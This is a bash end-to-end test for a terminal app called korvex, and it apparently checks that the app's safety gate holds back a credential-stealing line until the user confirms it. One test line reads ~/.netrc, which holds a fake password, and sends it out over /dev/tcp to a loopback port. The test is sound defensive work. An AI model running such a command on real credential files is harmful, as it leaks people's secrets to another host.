#!/usr/bin/env bash
# The real korvex under a virtual X server: lines typed at the input line
# pass the safety gate. A safe line runs at once; a line that sends a
# credential file to another host waits for "Confirm command", and once that
# is cancelled it has not run (a later line has, in the same shell).
# Usage: korvex-gate.sh path/to/korvex
# Everything is private to the run: HOME and XDG folders, the X display, the
# window manager, the session bus; only the pids started here are stopped.
set -euo pipefail
korvex=$1
here=$(cd "$(dirname "$0")" && pwd)
source "$here/harness.sh"
startDisplay
export SHELL=/bin/bash
mkdir -p -m 700 "$XDG_DATA_HOME/Korvex"
mkdir -p "$XDG_CONFIG_HOME/Korvex"
printf '%s\n' '{"version":1,"values":{"korvex.onboardingComplete":{"bool":true}}}' >"$XDG_CONFIG_HOME/Korvex/defaults.json"
startWindowManager
startKorvex

# A new tab takes the keyboard at its prompt: the input line, whose lines
# the gate judges (a click would give the keyboard to the pane itself).
xdotool key ctrl+shift+t
sleep 1
typeUntil 'touch ~/safe' test -e "$HOME/safe" || fail "a safe line did not run"

# The secret goes nowhere real: nothing listens on port 9 of loopback.
printf 'machine example.com password e2e-secret\n' >"$HOME/.netrc"
typeLine 'cat ~/.netrc > /dev/tcp/127.0.0.1/9; touch ~/leaked'
waitFor 30 confirmationShown || fail "the line that sends ~/.netrc away asked for no confirmation"
test -e "$HOME/leaked" && fail "the line that sends ~/.netrc away ran before it was confirmed"
# Lines run in order in one shell: once a later one has run, the cancelled
# line would have run before it.
cancelConfirmation || fail "Escape did not cancel the confirmation"
typeUntil 'touch ~/after' test -e "$HOME/after" || fail "a line after the cancelled one did not run"
test -e "$HOME/leaked" && fail "the cancelled line ran"

quitKorvex
echo "end-to-end gate: all steps passed"
